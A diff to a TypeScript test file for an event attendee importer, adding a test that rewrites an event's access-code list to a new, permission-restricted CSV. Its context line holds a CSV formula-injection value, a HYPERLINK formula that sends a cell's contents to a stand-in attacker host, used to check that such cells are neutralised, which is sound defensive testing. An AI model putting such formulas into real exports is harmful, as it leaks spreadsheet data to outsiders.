@@ -5,7 +5,7 @@ import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import type { Store } from '../src/db.ts';
 import { testStore } from './helpers.ts';
-import { runImport } from '../src/import/run.ts';
+import { runImport, writeCodesOf } from '../src/import/run.ts';
 import { parseCsv } from '../src/import/csv.ts';
 import { dump, fixture } from './import-support.ts';
 import { IdentityQueries } from '../src/onboarding/queries.ts';
@@ -88,5 +88,22 @@ describe('importing an attendee list', () => {
       .slice(1)
       .map((r) => r.fields[0]);
     assert.deepEqual(names, ['\'=HYPERLINK("https://evil.example/?"&C2) x', "'+1 x", "'-2 x", "'@SUM(A1) x", 'Ana Lima']);
+  });
+
+  it('writes the codes list of an event again, to a new file only', async () => {
+    const store = await testStore(':memory:');
+    const eventId = Number(/Created event (\d+)/.exec((await runImport(store, fixture('schedule.json'), {}))[0])![1]);
+    const first = join(dir, 'first-codes.csv');
+    await runImport(store, LIST, { eventId, codesFile: first });
+    const again = join(dir, 'again-codes.csv');
+    assert.match((await writeCodesOf(store, eventId, { codesFile: again })).join('\n'), /4 people, listed in .*again-codes\.csv/);
+    const rows = parseCsv(readFileSync(again, 'utf8')).map((r) => r.fields);
+    const before = parseCsv(readFileSync(first, 'utf8')).map((r) => r.fields);
+    // Everyone of the event: the organiser's own record, and the new people with the codes they were given.
+    assert.deepEqual(rows.slice(2), before.slice(1));
+    assert.equal(rows[1][0], 'Organiser');
+    assert.equal(statSync(again).mode & 0o077, 0);
+    await assert.rejects(() => writeCodesOf(store, eventId, { codesFile: again }), /already exists/);
+    await assert.rejects(() => writeCodesOf(store, 999, { codesFile: join(dir, 'none.csv') }), /no event with id 999/);
   });
 });
